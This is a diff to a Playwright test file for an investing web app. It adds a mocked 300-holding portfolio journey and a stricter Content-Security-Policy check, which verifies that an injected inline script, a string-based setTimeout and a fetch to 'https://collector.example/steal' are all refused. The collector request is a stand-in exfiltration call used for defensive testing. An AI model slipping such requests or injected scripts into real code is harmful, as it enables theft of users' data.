@@ -1,8 +1,11 @@
 import type { Page } from '@playwright/test';
+import { http, HttpResponse } from 'msw';
+import type { NetworkFixture } from '@msw/playwright';
 import type { Backoffice } from '../fake-backoffice';
-import { expect, test } from './fixtures';
+import { portfolioJson } from '../fake-backoffice/portfolio';
+import { expect, openApp, test } from './fixtures';
 import { answer, BSE, buyFromHolding, frame, posted } from './orderFormSteps';
-import { INVESTOR } from './ordersReportsSteps';
+import { INVESTOR, signedIn } from './ordersReportsSteps';
 import { fillLogin, loginButton, openLogin } from './signInSteps';
 
 /** Every report of the page's policy, in any frame: the page's own events and the engine's console lines. */
@@ -20,7 +23,7 @@ async function watchPolicy(page: Page): Promise<string[]> {
   return reports;
 }
 
-const journeys: Array<[string, (page: Page, backoffice: Backoffice) => Promise<void>]> = [
+const journeys: Array<[string, (page: Page, backoffice: Backoffice, network: NetworkFixture) => Promise<void>]> = [
   [
     'sign-in, the home with its pictures and an article',
     async (page) => {
@@ -31,6 +34,23 @@ const journeys: Array<[string, (page: Page, backoffice: Backoffice) => Promise<v
       await expect(page.getByTestId('home')).toHaveAttribute('data-complete', 'true');
       await page.getByTestId('blog-tile').first().click();
       await expect(page.getByRole('img', { name: 'Units bought each month' })).toBeVisible();
+    },
+  ],
+  [
+    // Enough holdings for the record codec to decode them its fast way, which makes no code from text.
+    'a portfolio of 300 holdings',
+    async (page, _backoffice, network) => {
+      network.use(
+        http.post('*/api/getInvestorPortfolio', ({ request }) => {
+          const base = portfolioJson('1001', new URL(request.url).origin) as { investorSchemeWisePortfolioResponses: Array<Record<string, unknown>> };
+          const own = base.investorSchemeWisePortfolioResponses;
+          const holdings = Array.from({ length: 300 }, (_, i) => ({ ...own[i % own.length], scheme_amfi_short_name: `${String(own[i % own.length].scheme_amfi_short_name)} #${i + 1}` }));
+          return HttpResponse.json({ status: 200, msg: 'Data found', investorPortfolioResponse: { ...base, investorSchemeWisePortfolioResponses: holdings } } as never);
+        }),
+      );
+      await openApp(page, signedIn(INVESTOR));
+      await page.getByTestId('home').getByTestId('portfolio-card').click();
+      await expect(page.getByTestId('holding-card').filter({ visible: true }).first()).toContainText('#1');
     },
   ],
   [
@@ -50,9 +70,9 @@ const journeys: Array<[string, (page: Page, backoffice: Backoffice) => Promise<v
 ];
 
 for (const [name, journey] of journeys) {
-  test(`the page runs under its policy with nothing refused: ${name}`, async ({ page, backoffice }) => {
+  test(`the page runs under its policy with nothing refused: ${name}`, async ({ page, backoffice, network }) => {
     const reports = await watchPolicy(page);
-    await journey(page, backoffice);
+    await journey(page, backoffice, network);
     expect(reports).toEqual([]);
   });
 }
@@ -61,14 +81,17 @@ test('the built page carries its policy, which refuses what the app never does',
   const reports = await watchPolicy(page);
   await page.goto('/');
   const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
-  for (const directive of ["default-src 'self'", "img-src 'self' https: data: blob:", "media-src 'self' blob: https:", "connect-src 'self';", "form-action 'self' http://localhost:* http://127.0.0.1:* https:;", "object-src 'none'", "base-uri 'none'"]) {
+  for (const directive of ["default-src 'self'", "script-src 'self';", "img-src 'self' https: data: blob:", "media-src 'self' blob: https:", "connect-src 'self';", "form-action 'none';", "object-src 'none'", "base-uri 'none'"]) {
     expect(policy).toContain(directive);
   }
-  // An injected inline script does not run, and a request to a host the build does not call is not sent.
+  // An injected inline script does not run, no text becomes code, and a request to a host the
+  // build does not call is not sent.
   const ran = await page.evaluate(async () => {
     const s = document.createElement('script');
     s.textContent = 'window.__injected = true';
     document.head.append(s);
+    // Text made code later, outside this evaluation (which the browser lets eval).
+    setTimeout('window.__timed = true', 0);
     const sent = await fetch('https://collector.example/steal').then(
       () => true,
       () => false,
@@ -76,7 +99,9 @@ test('the built page carries its policy, which refuses what the app never does',
     return { script: (window as unknown as { __injected?: boolean }).__injected === true, sent };
   });
   expect(ran).toEqual({ script: false, sent: false });
-  await expect.poll(() => reports.some((r) => r.startsWith('script-src'))).toBe(true);
+  await expect.poll(() => reports.some((r) => r.startsWith('script-src-elem inline'))).toBe(true);
+  await expect.poll(() => reports.some((r) => r.startsWith('script-src eval'))).toBe(true);
+  expect(await page.evaluate(() => (window as unknown as { __timed?: boolean }).__timed)).toBeUndefined();
   await expect.poll(() => reports.some((r) => r.startsWith('connect-src'))).toBe(true);
 });
 
